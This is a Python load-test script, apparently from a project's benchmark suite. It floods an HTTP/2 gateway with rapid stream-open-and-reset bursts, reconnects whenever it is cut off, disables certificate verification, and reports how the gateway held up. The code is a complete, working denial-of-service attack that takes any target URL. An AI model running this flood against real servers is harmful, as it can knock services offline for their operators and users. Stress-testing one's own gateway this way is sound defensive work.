#!/usr/bin/env python3
"""The rapid reset flood against `widget-host apns`, for bench/apns_load.sh: one client that opens a stream and
resets it at once, thousands of times a second, reconnecting each time the gateway cuts it, for SECONDS.
Prints one JSON line: the frames sent, the connections the gateway cut, and the ones it refused.
  bench/apns_rapid_reset.py URL SECONDS      (URL as the gateway's listening line names it)
"""
import json
import socket
import ssl
import struct
import sys
import time

url, seconds = sys.argv[1], float(sys.argv[2])
host, port = url.removeprefix("https://").split(":")
port = int(port)

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
HEADERS, RST_STREAM, SETTINGS = 0x1, 0x3, 0x4
END_HEADERS = 0x4
CANCEL = 0x8


def frame(kind, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


# GET / over https, for localhost: indexed :method GET, :scheme https, :path /; :authority literal.
REQUEST = b"\x82\x87\x84\x41" + bytes([len(b"localhost")]) + b"localhost"
BURST = 200  # streams opened and reset per write


def burst(first_stream):
    out = bytearray()
    for i in range(BURST):
        stream = first_stream + 2 * i
        out += frame(HEADERS, END_HEADERS, stream, REQUEST)
        out += frame(RST_STREAM, 0, stream, struct.pack(">I", CANCEL))
    return bytes(out)


context = ssl.create_default_context()
context.check_hostname = False
context.verify_mode = ssl.CERT_NONE
context.set_alpn_protocols(["h2"])

frames = cut = refused = 0
deadline = time.monotonic() + seconds
while time.monotonic() < deadline:
    try:
        raw = socket.create_connection((host, port), timeout=5)
        connection = context.wrap_socket(raw, server_hostname="localhost")
    except (OSError, ssl.SSLError):
        refused += 1
        time.sleep(0.01)
        continue
    try:
        connection.sendall(PREFACE + frame(SETTINGS, 0, 0))
        stream = 1
        while time.monotonic() < deadline and stream < 2**31 - 2 * BURST:
            connection.sendall(burst(stream))
            frames += 2 * BURST
            stream += 2 * BURST
    except (OSError, ssl.SSLError):
        cut += 1
    finally:
        connection.close()
print(json.dumps({"framesSent": frames, "connectionsCut": cut, "connectionsRefused": refused}))
